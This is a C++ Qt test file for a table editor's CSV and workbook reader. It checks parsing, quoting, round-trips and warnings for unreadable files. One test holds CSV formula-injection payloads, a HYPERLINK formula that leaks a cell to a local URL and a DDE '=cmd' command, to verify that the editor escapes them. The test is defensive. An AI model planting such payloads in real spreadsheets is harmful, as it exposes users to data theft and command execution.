/*
 * Checks the table editor CsvReader: how it takes CSV files and workbooks apart, what it writes,
 * and what it does with files it cannot read. Most tests put a file into a fresh temporary folder,
 * load it, and compare the cells of the editor's model by way of rowsOf. Files the editor wrote
 * are read again by Python, by an office program and by the editor itself, so a mistake shared by
 * its own reader and writer would show. Message boxes are replaced by a recorder: m_questions
 * holds what was asked and m_answers the replies to give.
 */
#include "calibration.h"
#include "excelexport.h"
#include "fifowatch.h"
#include "officecells.h"
#include "questionlog.h"
#include "shell/csvreader.h"
#include "outsidetool.h"

#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QSignalSpy>
#include <QStandardItemModel>
#include <QStandardPaths>
#include <QHeaderView>
#include <QTableView>
#include <QTableWidget>
#include <QTemporaryDir>
#include <QTest>

#include <memory>
#include <sys/stat.h>

using Rows = QList<QStringList>;
// Needed for using Rows as a column type in QTest tables; it has to stand outside the unnamed
// namespace that follows.
Q_DECLARE_METATYPE(Rows)

namespace {

// Turns the model into plain lists of texts that can be compared in one step.
Rows rowsOf(const QStandardItemModel *model)
{
    Rows rows;
    for (int r = 0; r < model->rowCount(); ++r) {
        QStringList cells;
        // A position without an item is skipped instead of giving an empty text, so a row with
        // missing items comes out shorter than columnCount.
        for (int c = 0; c < model->columnCount(); ++c)
            if (const QStandardItem *item = model->item(r, c))
                cells << item->text();
        rows << cells;
    }
    return rows;
}

// Returns false when the file cannot be opened or not all bytes are taken. The file is closed when
// f goes out of scope, so the bytes are out of its buffer before the caller reads the file.
bool put(const QString &path, const QByteArray &bytes)
{
    QFile f(path);
    return f.open(QIODevice::WriteOnly) && f.write(bytes) == bytes.size();
}

} // namespace

class tst_CsvReader : public QObject
{
    Q_OBJECT
private slots:
    void init();
    void cleanup();
    void parses_data();
    void parses();
    void tableShowsTheFile();
    void unfinishedLastLineStaysInItsFile();
    void writesReadBackByPython_data();
    void writesReadBackByPython();
    void textsQuotedNumbersPlain();
    void formulaCellsStayText_data();
    void formulaCellsStayText();
    void writeIntoMissingFolderWarns();
    void fifoOrDeviceRefused_data();
    void fifoOrDeviceRefused();
    void unreadableCsvChangesNothing_data();
    void unreadableCsvChangesNothing();
    void quitWithEditsAsks();
    void workbooksShowTheirTexts_data();
    void workbooksShowTheirTexts();
    void unreadableWorkbookWarns_data();
    void unreadableWorkbookWarns();
    void unreadableWorkbookChangesNothing_data();
    void unreadableWorkbookChangesNothing();

private:
    std::unique_ptr<QTemporaryDir> m_dir;
    QList<OperatorQuestion> m_questions;
    QList<QMessageBox::StandardButton> m_answers;
};

void tst_CsvReader::init()
{
    // Assigning a new folder destroys the old one, which removes it from disk with its files.
    m_dir = std::make_unique<QTemporaryDir>();
    // A reply left over from one row would otherwise answer the first question of the next.
    m_answers.clear();
    recordQuestions(m_questions, &m_answers);
}

void tst_CsvReader::cleanup()
{
    // The recorder works on members of this object, so it does not stay installed beyond the row.
    setAskOperatorHandler({});
}

void tst_CsvReader::parses_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<Rows>("rows");
    // The last line feed ends a row and does not start another; with or without it there are two
    // rows.
    QTest::newRow("final line feed") << QByteArray("a;b\n1;2\n") << Rows{{"a", "b"}, {"1", "2"}};
    QTest::newRow("no final line feed") << QByteArray("a;b\n1;2") << Rows{{"a", "b"}, {"1", "2"}};
    // An empty line is kept as a row with one empty cell, so the rows below it do not move up.
    QTest::newRow("empty line") << QByteArray("a\n\nb\n") << Rows{{"a"}, {""}, {"b"}};
    QTest::newRow("quoted delimiter") << QByteArray("\"x;y\";z\n") << Rows{{"x;y", "z"}};
    // Inside a quoted cell two quotes stand for one; the row below shows that a pair with nothing
    // between is an empty cell, not a quote.
    QTest::newRow("doubled quote") << QByteArray("\"a\"\"b\"\n") << Rows{{"a\"b"}};
    QTest::newRow("two quotes") << QByteArray("\"\"\n") << Rows{{""}};
    QTest::newRow("CRLF") << QByteArray("a;b\r\n1;2\r\n") << Rows{{"a", "b"}, {"1", "2"}};
    // A line feed between quotes belongs to the cell and does not end the row.
    QTest::newRow("quoted line feed") << QByteArray("\"l1\nl2\";z\n") << Rows{{"l1\nl2", "z"}};
    // Pairs of quotes are also reduced to one in a cell that does not begin with a quote.
    QTest::newRow("inner quotes kept") << QByteArray("a\"\"b\"\"c;d\n") << Rows{{"a\"b\"c", "d"}};
    QTest::newRow("UTF-8") << QByteArray("\xc3\xa9t\xc3\xa9;\xc2\xb5m\n") << Rows{{QString::fromUtf8("\xc3\xa9t\xc3\xa9"), QString::fromUtf8("\xc2\xb5m")}};
}

void tst_CsvReader::parses()
{
    QFETCH(QByteArray, bytes);
    QFETCH(Rows, rows);
    const QString path = m_dir->filePath("in.csv");
    QVERIFY(put(path, bytes));
    CsvReader editor(nullptr, m_dir->path(), QLatin1Char(';'));
    QVERIFY(editor.readCsvFile(path));
    QCOMPARE(rowsOf(editor.model()), rows);
    // Filling the model must not count as an edit, or closing a file just opened would ask about
    // saving it.
    QVERIFY(!editor.modified());
}

// The table shows what was read: its headers have a section per column and per row.
void tst_CsvReader::tableShowsTheFile()
{
    const QString path = m_dir->filePath("shown.csv");
    QVERIFY(put(path, "a;b;c\n1;2;3\n"));
    CsvReader editor(nullptr, m_dir->path(), QLatin1Char(';'));
    QVERIFY(editor.readCsvFile(path));
    auto* view = editor.findChild<QTableView*>();
    QVERIFY(view);
    QCOMPARE(view->model(), editor.model());
    // The first line of the file is a row like the others and does not become the column titles,
    // so two lines give two rows.
    QCOMPARE(view->horizontalHeader()->count(), 3);
    QCOMPARE(view->verticalHeader()->count(), 2);
    QVERIFY(!editor.modified());
}

void tst_CsvReader::unfinishedLastLineStaysInItsFile()
{
    CsvReader editor(nullptr, m_dir->path(), QLatin1Char(';'));
    const QString first = m_dir->filePath("first.csv");
    const QString second = m_dir->filePath("second.csv");
    // The quote is never closed, so the file ends in the middle of a cell. That whole row is
    // dropped, including its finished first cell "open".
    QVERIFY(put(first, "a;b\nopen;\"never closed"));
    QVERIFY(put(second, "x;y\n"));
    QVERIFY(editor.readCsvFile(first));
    QCOMPARE(rowsOf(editor.model()), (Rows{{"a", "b"}}));
    // The same editor reads the next file. Nothing of the unfinished cell or of the open quote may
    // be carried over, or "x;y" would be taken as part of it.
    QVERIFY(editor.readCsvFile(second));
    QCOMPARE(rowsOf(editor.model()), (Rows{{"x", "y"}}));
}

void tst_CsvReader::writesReadBackByPython_data()
{
    QTest::addColumn<QString>("delimiter");
    QTest::newRow("semicolon") << QStringLiteral(";");
    QTest::newRow("comma") << QStringLiteral(",");
}

void tst_CsvReader::writesReadBackByPython()
{
    QFETCH(QString, delimiter);
    const QString python = QStandardPaths::findExecutable(QStringLiteral("python3"));
    if (python.isEmpty())
        QSKIP("python3 is not installed");
    // The cells cover what needs quoting: both delimiters, quotes, a line feed, a lone carriage
    // return, an empty cell, and a cell that is nothing but a quote.
    const Rows table = {{"plain", "with;semicolon", "with,comma"},
                        {"say \"hi\"", "two\nlines", "cr\rhere"},
                        {"", "\"", "12.50*mm"}};
    QStandardItemModel model;
    for (const QStringList &row : table) {
        QList<QStandardItem *> items;
        for (const QString &cell : row)
            items << new QStandardItem(cell);
        // The model takes ownership of the items, so they are not deleted here.
        model.appendRow(items);
    }
    CsvReader editor(nullptr, m_dir->path(), delimiter.at(0));
    QTableView view;
    view.setModel(&model);
    const QString path = m_dir->filePath("out.csv");
    // With a view given, its model is what gets written; this editor has read nothing itself.
    QVERIFY(editor.writeCsvFile(path, &view));
    QVERIFY(m_questions.isEmpty());

    // Python opens the file with newline='' so that line breaks inside cells reach its csv module
    // unchanged; otherwise the carriage return would come back as a line feed. The cells return as
    // JSON, which keeps quotes and breaks apart from the structure.
    const ToolRun p = runTool(python, {"-c",
                                       "import sys, csv, json\n"
                                       "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
                                       "    print(json.dumps(list(csv.reader(f, delimiter=sys.argv[2]))))\n",
                                       path, delimiter},
                              30000);
    // The failure text is the reason that runTool gives.
    QVERIFY2(p.ok, qPrintable(p.why));
    Rows read;
    for (const QJsonValue &row : QJsonDocument::fromJson(p.output).array()) {
        QStringList cells;
        for (const QJsonValue &cell : row.toArray())
            cells << cell.toString();
        read << cells;
    }
    QCOMPARE(read, table);

    // And our own reader reads it back the same, line breaks aside (CR is dropped on reading).
    CsvReader again(nullptr, m_dir->path(), delimiter.at(0));
    QVERIFY(again.readCsvFile(path));
    Rows expected = table;
    // Only this cell differs: "cr\rhere" loses its carriage return when our reader takes the file.
    expected[1][2] = QStringLiteral("crhere");
    QCOMPARE(rowsOf(again.model()), expected);
}

void tst_CsvReader::formulaCellsStayText_data()
{
    // The file is always written with semicolons; the column is the separator the spreadsheet is
    // told to use, which may be another one.
    QTest::addColumn<QChar>("reader"); // the separator the spreadsheet splits at
    QTest::newRow("comma") << QChar(u',');
    QTest::newRow("semicolon") << QChar(u';');
    QTest::newRow("tab") << QChar(u'\t');
}

// A spreadsheet opening the saved file never runs a text as a formula, whichever separator it
// splits at; at the file's own separator each text is one text cell, an apostrophe before every
// formula start, and numbers stay numbers.
void tst_CsvReader::formulaCellsStayText()
{
    // An apostrophe goes before a formula start at the beginning of a text and also after a
    // separator or line break within it, since a cell may begin there for another reader. So
    // "x,=1+1" becomes "x,'=1+1", and "\t=1+1" gets two, one before the tab and one after it.
    QFETCH(QChar, reader);
    // Each text and how the spreadsheet shows it.
    const QList<QPair<QString, QString>> texts{
        {"plain", "plain"},
        {"=1+1", "'=1+1"},
        {"=HYPERLINK(\"http://127.0.0.1/?leak=\"&A3,\"click\")", "'=HYPERLINK(\"http://127.0.0.1/?leak=\"&A3,\"click\")"},
        {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
        {"+1+2", "'+1+2"},
        {"-2+3", "'-2+3"},
        {"@SUM(1,2)", "'@SUM(1,2)"},
        {"\t=1+1", "'\t'=1+1"},
        {"x,=1+1", "x,'=1+1"},
        {"x;=1+1", "x;'=1+1"},
        {"x\t=1+1", "x\t'=1+1"},
        {"x\n=1+1", "x\n'=1+1"}};
    // The second column holds -4.5 in each row. It begins with a minus just as "-2+3" does, but it
    // is a number and must reach the spreadsheet as one.
    QStandardItemModel model;
    for (const auto &[text, shown] : texts)
        model.appendRow({new QStandardItem(text), new QStandardItem("-4.5")});
    CsvReader editor(nullptr, m_dir->path(), QLatin1Char(';'));
    QTableView view;
    view.setModel(&model);
    const QString path = m_dir->filePath("formulas.csv");
    QVERIFY(editor.writeCsvFile(path, &view));
    QString why;
    const QList<QList<OfficeCell>> rows = officeCells(path, reader, m_dir->path(), &why);
    // This is only a lower bound, good for each separator; the exact number of rows is checked
    // below for the file's own.
    QVERIFY2(rows.size() >= texts.size(), qPrintable(why));
    QCOMPARE(formulasOf(rows), QStringList());
    // At a foreign separator the cells are cut differently, so there the absence of formulas is
    // the one thing to check.
    if (reader != u';')
        return;
    QCOMPARE(rows.size(), texts.size());
    for (int i = 0; i < texts.size(); ++i) {
        // Equal widths mean that no text was split into further cells.
        QCOMPARE(rows.at(i).size(), rows.at(0).size());
        QCOMPARE(rows.at(i).at(0).type, QStringLiteral("string"));
        QCOMPARE(rows.at(i).at(0).text, texts.at(i).second);
        QCOMPARE(rows.at(i).at(1).type, QStringLiteral("float"));
    }

    // Opened and saved again in the editor, a text keeps what it was given, one apostrophe each.
    CsvReader again(nullptr, m_dir->path(), QLatin1Char(';'));
    QVERIFY(again.readCsvFile(path));
    const QString second = m_dir->filePath("again.csv");
    QVERIFY(again.writeCsvFile(second));
    CsvReader third(nullptr, m_dir->path(), QLatin1Char(';'));
    QVERIFY(third.readCsvFile(second));
    // Saving a second time must not add to the first apostrophe: "'=1+1" stays as it is and does
    // not become "''=1+1". Reading does not take it off either, as the loop below shows.
    QCOMPARE(rowsOf(third.model()), rowsOf(again.model()));
    for (int i = 0; i < texts.size(); ++i)
        QCOMPARE(again.model()->item(i, 0)->text(), texts.at(i).second);
}

// Texts are quoted, numbers and empty cells written as they are; the file reads back the same.
void tst_CsvReader::textsQuotedNumbersPlain()
{
    const QString in = m_dir->filePath("plain.csv");
    const QString out = m_dir->filePath("plain-out.csv");
    // The input has no quotes at all. On writing, 1 and -4.5 stay bare, "12.50*mm" is a text and
    // is quoted, and the two empty cells remain empty between their delimiters.
    QVERIFY(put(in, "Name;Guid;Dist1\nLineItem1;1;12.50*mm\n;;-4.5\n"));
    CsvReader editor(nullptr, m_dir->path(), QLatin1Char(';'));
    QVERIFY(editor.readCsvFile(in));
    // Without a view the editor writes its own table.
    QVERIFY(editor.writeCsvFile(out));
    QFile written(out);
    QVERIFY(written.open(QIODevice::ReadOnly));
    QCOMPARE(written.readAll(), QByteArray("\"Name\";\"Guid\";\"Dist1\"\n\"LineItem1\";1;\"12.50*mm\"\n;;-4.5\n"));
    CsvReader again(nullptr, m_dir->path(), QLatin1Char(';'));
    QVERIFY(again.readCsvFile(out));
    QCOMPARE(rowsOf(again.model()), rowsOf(editor.model()));
}

void tst_CsvReader::fifoOrDeviceRefused_data()
{
    QTest::addColumn<QString>("target"); // empty: a FIFO; else what the name links to
    QTest::newRow("FIFO") << "";
    QTest::newRow("/dev/zero") << "/dev/zero";
}

// Open never waits on a FIFO nor reads a device: it says why and shows an empty table.
void tst_CsvReader::fifoOrDeviceRefused()
{
    QFETCH(QString, target);
    const QString path = m_dir->filePath("table.csv");
    // Opening a FIFO for reading waits until somebody writes to it, and /dev/zero has no end, so
    // the kind of file must be found out first. The device is reached through a link, so the
    // link's target is what counts.
    if (target.isEmpty())
        QCOMPARE(::mkfifo(QFile::encodeName(path).constData(), 0600), 0);
    else
        QVERIFY(QFile::link(target, path));
    // The watch has to be in place before the editor touches the name. The device row has none,
    // and the check below passes over the null pointer.
    std::unique_ptr<FifoWatch> watch(target.isEmpty() ? new FifoWatch(path) : nullptr);
    CsvReader editor(nullptr, m_dir->path(), QLatin1Char(';'));
    editor.openFile(path);
    // Exactly one message, so the refusal is not reported again by a later step.
    QCOMPARE(m_questions.size(), 1);
    QVERIFY2(m_questions.first().text.contains("not a regular file"), qPrintable(m_questions.first().text));
    QVERIFY(!watch || !watch->opened());
    QCOMPARE(editor.model()->rowCount(), 0);
}

void tst_CsvReader::unreadableCsvChangesNothing_data()
{
    QTest::addColumn<QString>("target"); // empty: no file; else what the name links to
    QTest::newRow("missing") << "";
    QTest::newRow("folder") << "/";
    QTest::newRow("/dev/zero") << "/dev/zero";
}

// A CSV file that cannot be read warns and leaves the shown table, its file name and Save as
// they were, through Open and through a load from outside alike.
void tst_CsvReader::unreadableCsvChangesNothing()
{
    QFETCH(QString, target);
    const QString shown = m_dir->filePath("shown.csv");
    QVERIFY(put(shown, "a;b\n1;2\n"));
    const QString unreadable = m_dir->filePath("unreadable.csv");
    // For the row "missing" nothing is created, so the name leads nowhere; the other rows make it
    // a link to the folder or the device.
    if (!target.isEmpty())
        QVERIFY(QFile::link(target, unreadable));
    CsvReader editor(nullptr, m_dir->path(), QLatin1Char(';'));
    // A good file is shown first, so there is a table, a title and an enabled Save that the failed
    // load could damage.
    editor.openFile(shown);
    QVERIFY(m_questions.isEmpty());
    const Rows rows{{"a", "b"}, {"1", "2"}};
    QCOMPARE(rowsOf(editor.model()), rows);
    // The title ends with the path of the shown file, so comparing it later also shows that the
    // old name is still in place.
    const QString title = editor.windowTitle();
    QVERIFY(title.endsWith(shown));
    auto *save = editor.findChild<QAction *>(QStringLiteral("action_Save"));
    QVERIFY(save && save->isEnabled());

    editor.openFile(unreadable);
    QCOMPARE(m_questions.size(), 1);
    QCOMPARE(m_questions.first().icon, QMessageBox::Warning);
    QVERIFY2(m_questions.first().text.contains(unreadable), qPrintable(m_questions.first().text));
    QCOMPARE(rowsOf(editor.model()), rows);
    auto *view = editor.findChild<QTableView *>();
    QVERIFY(view);
    // The view must still be attached to the editor's model; a model exchanged before the file was
    // read would make the two differ.
    QCOMPARE(view->model(), editor.model());
    QCOMPARE(editor.currentFile(), shown);
    QCOMPARE(editor.windowTitle(), title);
    QVERIFY(save->isEnabled());

    QString reason;
    // The direct call hands its reason back through the second argument and returns false, with
    // the table again as it was.
    QVERIFY(!editor.readCsvFile(unreadable, &reason));
    QVERIFY(!reason.isEmpty());
    QCOMPARE(rowsOf(editor.model()), rows);
    QCOMPARE(view->model(), editor.model());
}

void tst_CsvReader::writeIntoMissingFolderWarns()
{
    CsvReader editor(nullptr, m_dir->path(), QLatin1Char(';'));
    // The folder is not created on the way: the call returns false, and the one warning names the
    // full path.
    const QString path = m_dir->filePath("missing/out.csv");
    QVERIFY(!editor.writeCsvFile(path));
    QCOMPARE(m_questions.size(), 1);
    QCOMPARE(m_questions[0].icon, QMessageBox::Warning);
    QVERIFY(m_questions[0].text.contains(path));
    QVERIFY(!QFile::exists(path));
}

void tst_CsvReader::quitWithEditsAsks()
{
    const QString path = m_dir->filePath("edit.csv");
    QVERIFY(put(path, "a;b\n"));
    CsvReader editor(nullptr, m_dir->path(), QLatin1Char(';'));
    // The editor announces its end by this signal, so counting it shows whether Quit went through.
    // The object itself lives on the stack and can be used again after each Quit.
    QSignalSpy stopped(&editor, &CsvReader::csvStopped);
    QVERIFY(editor.readCsvFile(path));
    QAction *quit = editor.findChild<QAction *>(QStringLiteral("action_Quit"));
    QVERIFY(quit);

    // Unchanged: no question.
    quit->trigger();
    QVERIFY(m_questions.isEmpty());
    QCOMPARE(stopped.size(), 1);

    // A change made straight in the model counts as an edit, the same as typing in the table.
    editor.model()->item(0, 0)->setText(QStringLiteral("changed"));
    QVERIFY(editor.modified());
    // The reply must be queued before the trigger, because the question is asked and answered
    // while trigger runs.
    m_answers << QMessageBox::Cancel;
    quit->trigger();
    QCOMPARE(m_questions.size(), 1);
    QCOMPARE(m_questions[0].buttons, QMessageBox::Save | QMessageBox::Discard | QMessageBox::Cancel);
    // Still one signal, the one from the unchanged file: Cancel keeps the editor open.
    QCOMPARE(stopped.size(), 1);

    // Discard lets Quit go on without saving, so the count rises to two and the file keeps its old
    // text.
    m_answers << QMessageBox::Discard;
    quit->trigger();
    QCOMPARE(stopped.size(), 2);
    QFile f(path);
    QVERIFY(f.open(QIODevice::ReadOnly));
    QCOMPARE(f.readAll(), QByteArray("a;b\n"));
}

// The generated main needs nothing but the class declaration above, so the slots that follow may
// be defined after it.
QTEST_MAIN(tst_CsvReader)
// Workbooks of our own export and of an office program open as the table they hold.
void tst_CsvReader::workbooksShowTheirTexts_data()
{
    QTest::addColumn<QString>("writer");
    QTest::addColumn<Rows>("rows");
    // An exported workbook starts with a row that holds the unit alone, then the column names,
    // then one row for each table line.
    QTest::newRow("results export") << "generateExcel"
                                    << Rows{{QString::fromUtf8("\u00b5m")},
                                            {"NAME", "DISTANCE1", "DISTANCE2", "ANGLE1", "ANGLE2", "AREA",
                                             "PERIMETER", "RADIUS1", "RADIUS2", "CUSTOM"},
                                            {"LineItem1", "12.5", "0", "0", "0", "0", "0", "0", "0", "0"}};
    QTest::newRow("LibreOffice") << "soffice"
                                 << Rows{{"Name", "Length", "Note"},
                                         {"LineItem1", "12.5", QString::fromUtf8("x;y \u00e9")}};
}

void tst_CsvReader::workbooksShowTheirTexts()
{
    QFETCH(QString, writer);
    QFETCH(Rows, rows);
    const QString path = m_dir->filePath("book.xls");
    if (writer == "generateExcel") {
        // Eleven table columns become ten in the workbook: the second one, here "1", does not
        // appear. From "12.50*mm" the number 12.5 is kept, and cells never set come out as 0.
        QTableWidget table(1, 11);
        table.setItem(0, 0, new QTableWidgetItem("LineItem1"));
        table.setItem(0, 1, new QTableWidgetItem("1"));
        table.setItem(0, 2, new QTableWidgetItem("12.50*mm"));
        Calibration calibration(Calibration::DesktopMetrics{});
        calibration.calibrationUnitName = QString::fromUtf8("\u00b5m");
        QVERIFY(generateExcel(&table, &calibration, path));
    } else {
        const QString soffice = QStandardPaths::findExecutable(writer);
        // Where CI is set the office program has to be there, so its absence is a failure; on
        // other machines the row is skipped.
        if (soffice.isEmpty()) {
            if (!qEnvironmentVariableIsEmpty("CI"))
                QFAIL("soffice is not installed (scripts/setup.sh installs it)");
            QSKIP("soffice is not installed (scripts/setup.sh installs it)");
        }
        QVERIFY(put(m_dir->filePath("book.csv"), QString::fromUtf8("Name,Length,Note\nLineItem1,12.5,\"x;y \u00e9\"\n").toUtf8()));
        QProcess office;
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        // The office program gets the temporary folder as its home and so stays out of the home of
        // whoever runs the test.
        env.insert("HOME", m_dir->path());
        office.setProcessEnvironment(env);
        // The filter numbers are the character codes of comma, 44, and double quote, 34, followed
        // by 76 for UTF-8. The output takes its name from the input, so book.csv becomes the
        // book.xls that path names.
        office.start(soffice,
                     {sharedOfficeProfile(), "--headless", "--infilter=CSV:44,34,76", "--convert-to", "xls",
                      "--outdir", m_dir->path(), m_dir->filePath("book.csv")});
        QVERIFY(office.waitForFinished(180000));
        // That the process has ended does not mean it converted anything, so the file itself is
        // looked for, and the program's error output explains a failure.
        QVERIFY2(QFile::exists(path), office.readAllStandardError().constData());
    }
    CsvReader editor(nullptr, m_dir->path(), QLatin1Char(';'));
    editor.openFile(path);
    // The message text may be evaluated even when the check passes, and first() must not be called
    // on an empty list, hence the second test for emptiness.
    QVERIFY2(m_questions.isEmpty(), m_questions.isEmpty() ? "" : qPrintable(m_questions.first().text));
    QCOMPARE(editor.currentFile(), path);
    // Trailing empty cells are stripped from the copy before comparing, so the expected rows list
    // just the cells that hold something.
    Rows shown = rowsOf(editor.model());
    // The export's unit row has one cell; the table pads it with empty ones.
    for (QStringList &cells : shown)
        while (!cells.isEmpty() && cells.last().isEmpty())
            cells.removeLast();
    QCOMPARE(shown, rows);
    QVERIFY(!editor.modified());
}

// A file no sheet can be read from leaves an empty table and says so.
void tst_CsvReader::unreadableWorkbookWarns_data()
{
    QTest::addColumn<QByteArray>("script");
    // Selects the message to expect. The first row is a sound workbook whose last cell would call
    // for 65536 * 256 = 16777216 slots, so there the text speaks of the sheet; the other rows are
    // damaged.
    QTest::addColumn<bool>("damaged");
    // 16.7 million slots for two cells: refused, not allocated.
    QTest::newRow("cell at (65535, 255)")
        << QByteArray("import sys, xlwt\n"
                      "b = xlwt.Workbook(); s = b.add_sheet('Sheet1')\n"
                      "s.write(0, 0, 'first'); s.write(65535, 255, 1.5)\n"
                      "b.save(sys.argv[1])\n")
        << false;
    QTest::newRow("not a workbook") << QByteArray("import sys\nopen(sys.argv[1], 'w').write('a;b\\n')\n") << true;
    QTest::newRow("cut short")
        << QByteArray("import sys, xlwt\n"
                      "b = xlwt.Workbook(); s = b.add_sheet('Sheet1')\n"
                      "s.write(0, 0, 'first')\n"
                      "b.save(sys.argv[1])\n"
                      "data = open(sys.argv[1], 'rb').read()\n"
                      "open(sys.argv[1], 'wb').write(data[:len(data) // 2])\n")
        << true;
    // The first number cell (RK or NUMBER) becomes a FORMULA of no data and a record of no kind.
    QTest::newRow("formula of no data")
        << QByteArray("import struct, sys, olefile, xlwt\n"
                      "b = xlwt.Workbook(); s = b.add_sheet('Sheet1')\n"
                      "s.write(0, 0, 'first'); s.write(1, 0, 2.5)\n"
                      "b.save(sys.argv[1])\n"
                      "ole = olefile.OleFileIO(sys.argv[1], write_mode=True)\n"
                      "data = bytearray(ole.openstream('Workbook').read())\n"
                      "pos = 0\n"
                      "while True:\n"
                      "    code, length = struct.unpack_from('<HH', data, pos)\n"
                      "    if code in (0x027E, 0x0203):\n"
                      "        break\n"
                      "    pos += 4 + length\n"
                      "data[pos:pos + 8 + length - 4] = struct.pack('<HHHH', 0x0006, 0, 0x0000, length - 4) + bytes(length - 4)\n"
                      "ole.write_stream('Workbook', bytes(data))\n"
                      "ole.close()\n")
        << true;
}

// The formula row's script walks the records, each a 4-byte header of code and length plus its
// data, up to the first number. It overwrites that one with two headers and length - 4 zero bytes,
// so the stream keeps its size: a length of 10 gives 14 bytes before and after.
void tst_CsvReader::unreadableWorkbookWarns()
{
    QFETCH(QByteArray, script);
    QFETCH(bool, damaged);
    const QString path = m_dir->filePath("bad.xls");
    QProcess python;
    python.start("/usr/bin/python3", {"-c", QString::fromUtf8(script), path});
    QVERIFY(python.waitForFinished(60000));
    // The scripts need xlwt, and one also olefile. A missing module ends Python with an error,
    // which fails the row here with Python's own text.
    QVERIFY2(python.exitCode() == 0, python.readAllStandardError().constData());
    CsvReader editor(nullptr, m_dir->path(), QLatin1Char(';'));
    editor.openFile(path);
    QCOMPARE(m_questions.size(), 1);
    QCOMPARE(m_questions.first().icon, QMessageBox::Warning);
    // A damaged file is said to be damaged, not merely to lack a sheet.
    QCOMPARE(m_questions.first().text,
             damaged ? QString("%1 is damaged or is no workbook: no sheet could be read from it")
                           .arg(QDir::toNativeSeparators(path))
                     : QString("No sheet \"Sheet1\" could be read from %1").arg(QDir::toNativeSeparators(path)));
    // Nothing was shown before, so the table stays empty, and the view must still be attached to
    // the editor's model.
    QCOMPARE(editor.model()->rowCount(), 0);
    QCOMPARE(editor.findChild<QTableView *>()->model(), editor.model());
}

void tst_CsvReader::unreadableWorkbookChangesNothing_data()
{
    // The column kind says what is put at the workbook's name; the column said is the rest of the
    // warning after the path, so each cause has its own exact text.
    QTest::addColumn<QString>("kind");
    QTest::addColumn<QString>("said"); // after the file's name
    QTest::newRow("missing") << "missing" << " cannot be opened: No such file or directory";
    QTest::newRow("folder") << "folder" << " cannot be opened: not a regular file";
    QTest::newRow("not a workbook") << "text" << " is damaged or is no workbook: no sheet could be read from it";
}

// A workbook that cannot be read says why, as a document that cannot be read does, and leaves
// the shown table, its file name and Save as they were.
void tst_CsvReader::unreadableWorkbookChangesNothing()
{
    QFETCH(QString, kind);
    QFETCH(QString, said);
    const QString shown = m_dir->filePath("shown.csv");
    QVERIFY(put(shown, "a;b\n1;2\n"));
    const QString unreadable = m_dir->filePath("unreadable.xls");
    // The kind "missing" fits neither branch, so nothing is created and the open itself fails.
    if (kind == "folder")
        QVERIFY(QDir().mkdir(unreadable));
    else if (kind == "text")
        QVERIFY(put(unreadable, "a;b\n"));
    CsvReader editor(nullptr, m_dir->path(), QLatin1Char(';'));
    editor.openFile(shown);
    QVERIFY(m_questions.isEmpty());
    const Rows rows{{"a", "b"}, {"1", "2"}};
    // State is taken before the failed load and compared afterwards, as the CSV test does, because
    // workbooks are read in another way and must keep the same promise.
    const QString title = editor.windowTitle();
    auto *save = editor.findChild<QAction *>(QStringLiteral("action_Save"));
    QVERIFY(save && save->isEnabled());

    editor.openFile(unreadable);
    QCOMPARE(m_questions.size(), 1);
    QCOMPARE(m_questions.first().icon, QMessageBox::Warning);
    // The whole text is compared, so the warning has to begin with the path as the platform writes
    // it.
    QCOMPARE(m_questions.first().text, QDir::toNativeSeparators(unreadable) + said);
    QCOMPARE(rowsOf(editor.model()), rows);
    QCOMPARE(editor.findChild<QTableView *>()->model(), editor.model());
    QCOMPARE(editor.currentFile(), shown);
    QCOMPARE(editor.windowTitle(), title);
    // Save still belongs to shown.csv, the file whose table is on view.
    QVERIFY(save->isEnabled());
}

#include "tst_csvreader.moc"
